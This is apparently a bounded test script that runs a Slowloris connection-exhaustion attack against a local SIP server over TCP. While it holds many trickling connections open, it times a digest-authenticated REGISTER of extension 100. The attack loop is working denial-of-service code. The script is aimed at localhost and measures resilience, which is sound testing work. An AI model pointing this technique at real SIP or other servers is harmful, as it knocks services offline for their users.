"""Slowloris against SIP over TCP: `connections` connections from 127.0.0.1 that each send a
request line and then one header line every 2 s, never ending the head. Meanwhile a client on
`client_source` connects and registers extension 100 with its digest password; prints how many
trickling connections the exchange accepted and kept, and how long the registration took.
Bounded: everything ends after about 30 s."""
import argparse, hashlib, re, socket, time


def md5(text):
    return hashlib.md5(text.encode()).hexdigest()


def register(port, source, password="secret100"):
    s = socket.create_connection(("127.0.0.1", port), timeout=5, source_address=(source, 0))
    local = "%s:%d" % s.getsockname()

    def request(cseq, extra):
        s.sendall(("REGISTER sip:localhost SIP/2.0\r\nVia: SIP/2.0/TCP %s;branch=z9hG4bK-sl%d\r\n"
                   "From: <sip:100@localhost>;tag=sl\r\nTo: <sip:100@localhost>\r\n"
                   "Call-ID: slowloris-client@%s\r\nCSeq: %d REGISTER\r\n"
                   "Contact: <sip:100@%s;transport=tcp>\r\nExpires: 60\r\n%s"
                   "Content-Length: 0\r\n\r\n" % (local, cseq, local, cseq, local, extra)).encode())
        data = b""
        while b"\r\n\r\n" not in data:
            chunk = s.recv(65536)
            if not chunk:
                raise OSError("closed")
            data += chunk
        return data.decode(errors="replace")

    first = request(1, "")
    m = re.search(r'realm="([^"]*)".*?nonce="([^"]*)"', first, re.S | re.I)
    if not first.startswith("SIP/2.0 401") or not m:
        return first.split("\r\n")[0]
    realm, nonce = m.group(1), m.group(2)
    ha1 = md5("100:%s:%s" % (realm, password))
    ha2 = md5("REGISTER:sip:localhost")
    auth = ('Authorization: Digest username="100", realm="%s", nonce="%s", uri="sip:localhost", '
            'response="%s", algorithm=MD5\r\n' % (realm, nonce, md5("%s:%s:%s" % (ha1, nonce, ha2))))
    second = request(2, auth)
    s.close()
    return second.split("\r\n")[0]


def main():
    a = argparse.ArgumentParser()
    a.add_argument("--port", type=int); a.add_argument("--connections", type=int, default=260)
    a.add_argument("--client-source", default="127.0.0.3")
    o = a.parse_args()
    trickling = []
    for i in range(o.connections):
        try:
            s = socket.create_connection(("127.0.0.1", o.port), timeout=2)
            s.sendall(b"OPTIONS sip:100@localhost SIP/2.0\r\n")
            trickling.append(s)
        except OSError:
            pass
    start = time.time()
    status = register(o.port, o.client_source)
    took = time.time() - start
    print("slowloris: %d connections opened; a client on %s registered: %s in %.0f ms"
          % (len(trickling), o.client_source, status, took * 1000))
    alive, end = list(trickling), time.time() + 20
    while time.time() < end and alive:
        time.sleep(2)
        kept = []
        for s in alive:
            try:
                s.sendall(b"X-Trickle: %d\r\n" % int(time.time()))
                kept.append(s)
            except OSError:
                s.close()
        alive = kept
        print("slowloris %3ds: %d trickling connections still open" % (time.time() - start,
                                                                          len(alive)))
    for s in alive:
        s.close()


main()
